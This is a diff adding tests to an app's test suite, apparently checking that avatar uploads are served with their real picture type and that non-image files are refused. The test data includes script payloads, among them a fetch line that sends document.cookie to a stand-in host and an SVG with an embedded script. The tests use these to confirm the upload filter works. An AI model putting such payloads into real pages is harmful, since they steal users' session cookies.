@@ -196,6 +196,33 @@ describe('account state on the stand-in', () => {
     expect(Buffer.from(await served.arrayBuffer()).equals(png)).toBe(true);
   });
 
+  it('serves a stored avatar as the picture type of its bytes, never sniffed as another', async () => {
+    const app = client();
+    await signIn(app);
+    // A PNG picked under a name and type that say otherwise.
+    const png = PNG.sync.write(new PNG({ width: 1, height: 1 }));
+    (port(localFilePort) as MemoryLocalFile).put('/tmp/picked/me.html', new Uint8Array(png).buffer);
+    const grant = (await app.user.getUploadSign('/tmp/picked/me.html')).dataOrThrow().result!;
+    expect((await app.user.uploadFile(grant, '/tmp/picked/me.html')).dataOrThrow().mimetype).toBe('image/png');
+    const served = await nodeFetch(grant.imgPath!, { method: 'GET' });
+    expect(served.headers.get('content-type')).toBe('image/png');
+    expect(served.headers.get('x-content-type-options')).toBe('nosniff');
+  });
+
+  it.each([
+    ['a web page', Buffer.from('<!doctype html><script>parent.postMessage("token?", "*")</script>')],
+    ['a script', Buffer.from('fetch("https://elsewhere.example/?t=" + document.cookie)')],
+    ['an SVG picture, which runs scripts of its own', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>')],
+    ['a PNG signature without a header', Buffer.from('89504e470d0a1a0a', 'hex')],
+  ])('refuses to store %s and serves nothing under its key', async (_name, body) => {
+    const app = client();
+    await signIn(app);
+    (port(localFilePort) as MemoryLocalFile).put('/tmp/picked/me.png', new Uint8Array(body).buffer);
+    const grant = (await app.user.getUploadSign('/tmp/picked/me.png')).dataOrThrow().result!;
+    await expect(app.user.uploadFile(grant, '/tmp/picked/me.png')).rejects.toThrow('Http status error [415]');
+    expect((await nodeFetch(grant.imgPath!, { method: 'GET' })).status).toBe(404);
+  });
+
   it('binds Pinduoduo once its authorisation page has been opened', async () => {
     const app = client();
     await signIn(app);
